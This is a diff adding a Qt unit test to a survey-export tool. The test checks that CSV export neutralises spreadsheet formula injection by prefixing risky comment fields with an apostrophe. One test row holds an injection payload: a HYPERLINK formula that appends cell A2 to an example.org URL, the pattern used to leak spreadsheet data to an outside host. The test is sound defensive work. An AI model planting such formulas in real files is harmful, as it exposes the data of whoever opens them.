@@ -125,6 +125,8 @@ private slots:
     void wideRowsFollowTheBank();
     void csvBytes_data();
     void csvBytes();
+    void csvFormulasDefused_data();
+    void csvFormulasDefused();
     void xlsxReadsBack();
     void savReadsBack();
     void failuresNameTheFile();
@@ -293,6 +295,48 @@ void TestExport::csvBytes()
     QCOMPARE(bytes, expected);
     // Nothing but the table is left in the folder.
     QCOMPARE(QDir(options.folder).entryList(QDir::Files), QStringList{QFileInfo(file).fileName()});
+}
+
+void TestExport::csvFormulasDefused_data()
+{
+    QTest::addColumn<QString>("comment"); // as the respondent typed it
+    QTest::addColumn<QString>("field");   // as a spreadsheet reads it from the CSV
+    QTest::newRow("equals") << QStringLiteral("=HYPERLINK(\"http://example.org/?\"&A2;\"нажмите\")")
+                            << QStringLiteral("'=HYPERLINK(\"http://example.org/?\"&A2;\"нажмите\")");
+    QTest::newRow("plus") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
+    QTest::newRow("minus") << QStringLiteral("-2+3") << QStringLiteral("'-2+3");
+    QTest::newRow("at") << QStringLiteral("@SUM(1)") << QStringLiteral("'@SUM(1)");
+    QTest::newRow("tab first") << QStringLiteral("\t=1+1") << QStringLiteral("'\t=1+1");
+    QTest::newRow("a sign inside") << QStringLiteral("1 = один") << QStringLiteral("1 = один");
+}
+
+// A free text that a spreadsheet would run as a formula is written as text.
+void TestExport::csvFormulasDefused()
+{
+    QFETCH(QString, comment);
+    QFETCH(QString, field);
+    QTemporaryDir dir;
+    QString error;
+    std::unique_ptr<collect::Store> store = exportfixture::openStore(dir.filePath(QStringLiteral("store")), &error);
+    QVERIFY2(store, qPrintable(error));
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("files"))));
+    const Respondent r{34, 23, 40, QDate(2026, 3, 5), {QStringLiteral("1,2,1"), QStringLiteral("45,1,") + comment}};
+    QVERIFY2(exportfixture::add(*store, dir.filePath(QStringLiteral("files")), r, &error), qPrintable(error));
+    collect::ExportOptions options;
+    options.folder = dir.filePath(QStringLiteral("out"));
+    options.delimiter = QLatin1Char(',');
+    const collect::ExportResult result = collect::exportCsv(*store, options);
+    QVERIFY2(result.ok, qPrintable(result.error));
+    QFile f(result.files.value(0));
+    QVERIFY(f.open(QIODevice::ReadOnly));
+    const QList<QStringList> rows = parseCsv(QString::fromUtf8(f.readAll().mid(3)));
+    QCOMPARE(rows.size(), 2);
+    const qsizetype column = rows[0].indexOf(QStringLiteral("p45r01"));
+    QVERIFY(column > 0);
+    QCOMPARE(rows[1].value(column), field);
+    // Numbers stay numbers.
+    QCOMPARE(rows[1].value(rows[0].indexOf(QStringLiteral("p01r02"))), QStringLiteral("1"));
+    QCOMPARE(rows[1].value(rows[0].indexOf(QStringLiteral("Территория"))), QStringLiteral("40"));
 }
 
 void TestExport::xlsxReadsBack()
